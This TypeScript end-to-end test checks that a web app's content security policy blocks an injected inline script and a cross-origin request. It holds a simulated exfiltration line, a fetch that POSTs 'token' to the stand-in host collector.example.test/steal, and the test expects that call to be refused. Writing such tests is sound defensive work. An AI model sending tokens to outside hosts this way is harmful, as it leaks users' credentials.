/*
 * Signs in against its own back end while collecting console messages that mention the content
 * security policy, and expects none. It then tries an inline script and a cross-origin request
 * from inside the page and expects both to be blocked. The listener must be attached before the
 * sign-in, or violations from the first load would be missed.
 */
import { existsSync } from "node:fs";
import { expect, test } from "./support/app_test";
import { ownBackend } from "./support/own_backend";
import { signInInPeru } from "./support/sign_in_steps";

const backend = ownBackend(existsSync("dist-e2e") ? "dist-e2e" : "dist");

test("the app's page runs only its own scripts and reaches only its back end", async ({ page, context }) => {
  const violations: string[] = [];
  page.on("console", (message) => {
    if (message.text().includes("Content Security Policy")) {
      violations.push(message.text());
    }
  });
  // This host would answer with success, so "refused" below cannot come from a name that fails to
  // resolve.
  await context.route("https://collector.example.test/**", (route) => route.fulfill({ body: "{}" }));

  // A whole sign-in: the API, the encrypted database in its worker, the push stream and the images.
  await signInInPeru(page, backend.origin(), "987654321", backend.lastCodeFor);
  await expect(page.locator(".bottom-bar")).toBeAttached();
  // Checked before the two attempts below, which may log violations of their own.
  expect(violations).toEqual([]);

  const injected = await page.evaluate(() => {
    const script = document.createElement("script");
    script.textContent = "document.body.dataset.injected = 'yes'";
    document.head.append(script);
    return document.body.dataset.injected ?? "no";
  });
  expect(injected).toBe("no");
  const sent = await page.evaluate(() =>
    fetch("https://collector.example.test/steal", { method: "POST", body: "token" }).then(
      () => "sent",
      () => "refused",
    ),
  );
  expect(sent).toBe("refused");
});
